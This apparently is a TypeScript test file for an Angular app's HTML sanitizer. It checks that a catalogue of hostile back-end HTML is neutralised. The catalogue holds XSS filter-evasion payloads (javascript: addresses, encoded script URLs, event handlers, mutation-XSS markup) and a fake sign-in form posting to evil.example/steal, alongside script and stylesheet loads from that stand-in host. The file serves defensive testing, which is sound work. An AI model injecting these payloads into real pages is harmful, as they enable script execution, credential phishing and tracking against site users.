import { TestBed } from '@angular/core/testing';
import { BUILD } from '../environment/build.token';
import { standInBuild } from '../../../environments/stand-in';
import { build as productionBuild } from '../../../environments/environment';
import { cleanAddress } from './links/link-kinds';
import { ContentPipeline, contentPolicyOf } from './content-pipeline.service';
import { sanitizeHtml } from './html-sanitizer';

const EVIL = 'https://evil.example';

/**
 * Hostile back-end HTML: the variants that once moved or restyled the app, then a catalogue of the usual script
 * injection tricks (filter-evasion spellings, event handlers, script addresses in every attribute that takes one,
 * markup that changes meaning when parsed twice).
 */
const HOSTILE: [string, string][] = [
  ['an upper-case link', `<A HREF="${EVIL}/upper">Upper</A>`],
  ['link text over two lines', `<a href="${EVIL}/lines">text over\ntwo lines</a>`],
  ['a line break inside the opening tag', `<a\nhref="${EVIL}/break"\n>broken tag</a>`],
  ['a link targeting the app itself', `<a href="${EVIL}/self" target="_self">self</a><a href="${EVIL}/top" target="_TOP">top</a>`],
  ['an image map area', `<map name="m"><area shape="rect" coords="0,0,50,50" href="${EVIL}/area"></map><img usemap="#m" src="https://cdn.example/m.png">`],
  ['a protocol-relative link', '<a href="//evil.example/relative">relative</a>'],
  ['a link in an SVG', `<svg><a xlink:href="${EVIL}/svg"><text>svg</text></a></svg>`],
  ['a sign-in form', `<form action="${EVIL}/steal" method="post"><input name="user"><input type="password" name="pw"><button>Sign in</button></form>`],
  ['a form without an action', '<form><select name="s"><option>a</option></select><textarea name="t">typed</textarea><input type="submit"></form>'],
  ['a form control outside a form', `<button formaction="${EVIL}/steal" type="submit">Go</button><input type="image" src="${EVIL}/i.png">`],
  ['a style block restyling the app', '<style>body { background: red } ion-title { display: none }</style><p>styled</p>'],
  ['a style block inside an SVG', '<svg><style>body { display: none }</style></svg>'],
  ['a style block importing a sheet', `<style>@import '${EVIL}/x.css';</style><p>import</p>`],
  ['a pinned look-alike sign-in cover', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:white">Sign in again</div>'],
  ['a sticky banner', '<div style="position: -webkit-sticky; position: sticky; top: 0">banner</div>'],
  ['a style that fetches', `<p style="background-image: url(${EVIL}/track.png); color: red">url</p><p style="background: URL('${EVIL}/b.png') no-repeat">b</p>`],
  ['a style fetching through a custom property', `<p style="--p: url(${EVIL}/p.png); background-image: var(--p)">var</p>`],
  ['a style fetching through an image set', `<p style="background-image: image-set('${EVIL}/s.png' 1x)">set</p>`],
  ['a picture over plain HTTP', '<img src="http://evil.example/pixel.png"><img srcset="https://cdn.example/a.png 1x, http://evil.example/b.png 2x">'],
  ['a video poster and a table background from anywhere', '<video poster="http://evil.example/p.png"></video><table background="http://evil.example/t.png"><tr><td>x</td></tr></table>'],
  ['a base address', `<base href="${EVIL}/"><a href="page">relative page</a>`],
  ['a refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  ['a style sheet link', `<link rel="stylesheet" href="${EVIL}/x.css">`],
  ['a frame from an unknown host', `<iframe src="${EVIL}/login"></iframe>`],
  // The catalogue.
  ['a script block', '<SCRIPT SRC=https://evil.example/xss.js></SCRIPT>'],
  ['a script with a slash', '<SCRIPT/XSS SRC="https://evil.example/xss.js"></SCRIPT>'],
  ['nested brackets', '<<SCRIPT>alert("XSS");//<</SCRIPT>'],
  ['a script address in a picture', `<IMG SRC="javascript:alert('XSS');">`],
  ['an unquoted script address', "<IMG SRC=javascript:alert('XSS')>"],
  ['a script address with an embedded tab', '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">'],
  ['a script address in decimal references', '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>'],
  ['a malformed picture tag', '<IMG """><SCRIPT>alert("XSS")</SCRIPT>">'],
  ['an error handler', '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>'],
  ['a pointer handler', '<IMG SRC=# onmouseover="alert(\'xxs\')">'],
  ['a load handler on an SVG', "<svg/onload=alert('XSS')>"],
  ['a body handler with odd characters', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
  ['a script address in a link', '<a href="JaVaScRiPt:alert(1)">click</a>'],
  ['a script address behind a control character', '<a href="&#1;javascript:alert(1)">click</a>'],
  ['a data address in a link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>'],
  ['a script address in a table background', '<TABLE BACKGROUND="javascript:alert(\'XSS\')"><tr><td>t</td></tr></TABLE>'],
  ['a script address in a style', '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">d</DIV>'],
  ['a style expression', '<DIV STYLE="width: expression(alert(\'XSS\'));">e</DIV>'],
  ['an object', `<OBJECT TYPE="text/x-scriptlet" DATA="${EVIL}/scriptlet.html"></OBJECT>`],
  ['an embed', `<EMBED SRC="${EVIL}/x.swf" AllowScriptAccess="always"></EMBED>`],
  ['markup that changes meaning when parsed again', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
  ['a template', '<template><img src=x onerror=alert(1)></template>'],
  ['a script in an SVG', '<svg><script>alert(1)</script></svg>'],
  ['an SVG animation setting a link', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>t</text></a></svg>'],
];

const CONTROLS = 'form, input, button, select, textarea, option, base, style, script, meta, link, object, embed';
/** Attributes whose address is followed or loaded. */
const ADDRESSES = ['href', 'xlink:href', 'src', 'srcset', 'poster', 'background', 'action', 'formaction', 'data'];

function render(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeHtml(html);
  return box;
}

/** What no hostile content may leave behind in the page. */
function expectHarmless(box: HTMLElement): void {
  expect(box.querySelectorAll(CONTROLS)).toHaveLength(0);
  const elements = Array.from(box.querySelectorAll('*'));
  for (const element of elements) {
    for (const attribute of Array.from(element.attributes)) {
      expect(attribute.name === 'onclickreplaced' || !attribute.name.startsWith('on'), attribute.name).toBe(true);
      if (ADDRESSES.includes(attribute.name)) expect(cleanAddress(attribute.value)).not.toMatch(/^(?:javascript|vbscript|data:text):?/i);
    }
    const style = element.getAttribute('style') ?? '';
    expect(style).not.toMatch(/fixed|sticky|url\(|image-set|expression|@import/i);
    if (element.localName === 'a' || element.localName === 'area') {
      expect(['_app_feature', '_blank', '_system', '_unknown']).toContain(element.getAttribute('target'));
    }
    if (element.localName !== 'a' && element.localName !== 'area') {
      for (const name of ['src', 'poster', 'background', 'href', 'xlink:href']) {
        const source = element.getAttribute(name);
        if (source !== null) expect(source).toMatch(/^https:\/\/(?!evil)/);
      }
    }
  }
  expect(box.querySelector('iframe')).toBeNull();
}

describe('the content pipeline with hostile back-end HTML', () => {
  it.each(HOSTILE)('%s is left harmless', (_case, html) => {
    expectHarmless(render(html));
  });

  it.each(HOSTILE)('%s is left harmless when its result passes through again', (_case, html) => {
    const box = document.createElement('div');
    box.innerHTML = sanitizeHtml(sanitizeHtml(html));
    expectHarmless(box);
  });

  it('keeps what the reader should still see: the link texts and addresses, the text of the removed controls', () => {
    const box = render(HOSTILE.slice(0, 8).map(([, html]) => html).join(''));
    expect(Array.from(box.querySelectorAll('a, area')).map((a) => a.getAttribute('href') ?? a.getAttribute('xlink:href'))).toEqual([
      `${EVIL}/upper`,
      `${EVIL}/lines`,
      `${EVIL}/break`,
      `${EVIL}/self`,
      `${EVIL}/top`,
      `${EVIL}/area`,
      '//evil.example/relative',
      `${EVIL}/svg`,
    ]);
    expect(box.textContent).toContain('Sign in');
  });

  it('keeps the layout and typography of a style and drops only what reaches past its box', () => {
    const box = render(
      '<div style="position: fixed; top: 0; display: flex; color: red; font-weight: bold">cover</div>' +
        `<p style="background-image: url(${EVIL}/t.png); margin: 4px">m</p>` +
        '<p style="position: absolute; left: 0">a</p>',
    );
    const [cover, margin, absolute] = Array.from(box.children) as HTMLElement[];
    expect(cover.style.position).toBe('');
    expect([cover.style.top, cover.style.display, cover.style.color, cover.style.fontWeight]).toEqual(['0px', 'flex', 'red', 'bold']);
    expect(margin.style.backgroundImage).toBe('');
    expect(margin.style.margin).toBe('4px');
    expect(absolute.getAttribute('style')).toBe('position: absolute; left: 0px;');
    expect(render('<p style="position: fixed">x</p>').querySelector('p')!.hasAttribute('style')).toBe(false);
  });
});

describe('ContentPipeline', () => {
  const picture = '<img src="http://127.0.0.1:4310/images/team.png" alt="">';

  it.each([
    ['a development build loads pictures from its stand-in', standInBuild('emulated', 'http://127.0.0.1:4310/'), true],
    ['a production build loads none over plain HTTP', productionBuild, false],
  ])('%s', (_case, build, loads) => {
    expect(contentPolicyOf(build).pictureOrigins.includes('http://127.0.0.1:4310')).toBe(loads);
    TestBed.configureTestingModule({ providers: [{ provide: BUILD, useValue: build }] });
    const box = document.createElement('div');
    box.innerHTML = TestBed.inject(ContentPipeline).render(picture);
    expect(box.querySelector('img')!.hasAttribute('src')).toBe(loads);
  });
});
